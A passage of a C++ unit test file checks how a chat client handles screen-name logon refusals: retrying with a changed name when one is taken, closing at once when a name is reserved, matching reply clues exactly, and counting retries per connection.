  EXPECT_EQ(logonNames(*f.link), (Lines{"Bob", "Bob_", "Bob__", "Bob__"}));
  EXPECT_FALSE(f.session->logonRefused());
}

// A name nobody may use is not tried again; what came after it in the same read is moot,
// and "Connected!" is not shown for a connection that was refused at once.
TEST_F(LogonRefusals, ARefusedNameClosesTheConnectionAtOnce) {
  f.receive({logonReply("Logon refused: the screen name Bob is reserved", "NAME_REFUSED") +
             message(-1, "amy", "hello", msgChat).serialize()});
  EXPECT_EQ(f.seen->lines, (Lines{"Logon refused: the screen name Bob is reserved",
                                  "The server refused the screen name Bob; connection closed"}));
  EXPECT_EQ(f.seen->kinds, (Lines{"server", "error"}));
  EXPECT_EQ(logonNames(*f.link), (Lines{"Bob"}));
  EXPECT_FALSE(f.link->isConnected);
  EXPECT_TRUE(f.session->logonRefused());
  EXPECT_EQ(f.seen->phases, (Lines{"notConnected"}));
  // The connected phase was never reported for this connection.
  EXPECT_EQ(std::count(f.seen->phases.begin(), f.seen->phases.end(), "connected"), 0);
}

// Only the exact clues count; any other reply is shown as a text of the server.
TEST_F(LogonRefusals, OtherCluesAreOnlyShown) {
  // Lower case, a trailing space, mixed case and an empty clue all fail the exact match, so there
  // is no retry and the link stays alive.
  for (const std::string clue : {"name_taken", "NAME_TAKEN ", "Name_Refused", ""}) {
    f.receive({logonReply("Logon refused: the screen name Bob is already logged on", clue)});
  }
  EXPECT_EQ(logonNames(*f.link), (Lines{"Bob"}));
  EXPECT_TRUE(f.link->isAlive);
  EXPECT_FALSE(f.session->logonRefused());
}

// The tries are counted per connection: a new one has all of them again.
TEST_F(LogonRefusals, EachConnectionHasItsOwnTries) {
  // Two refusals move the name from Bob to Bob__.
  f.receive({taken("Bob"), taken("Bob_")});
  f.end(LinkEnd::closed);
  f.link->sent.clear();
  f.type("@connect");
  f.type("127.0.0.1");
  f.seen->lines.clear();
  // The new connection logs on as Bob__ and takes two more refusals, reaching Bob____ with the
  // link still alive because its count started again at zero.
  f.receive({taken("Bob__"), taken("Bob___")});
  EXPECT_EQ(logonNames(*f.link), (Lines{"Bob__", "Bob___", "Bob____"}));
  EXPECT_TRUE(f.link->isAlive);
  EXPECT_EQ(f.session->screenName(), "Bob____");
}

}  // namespace
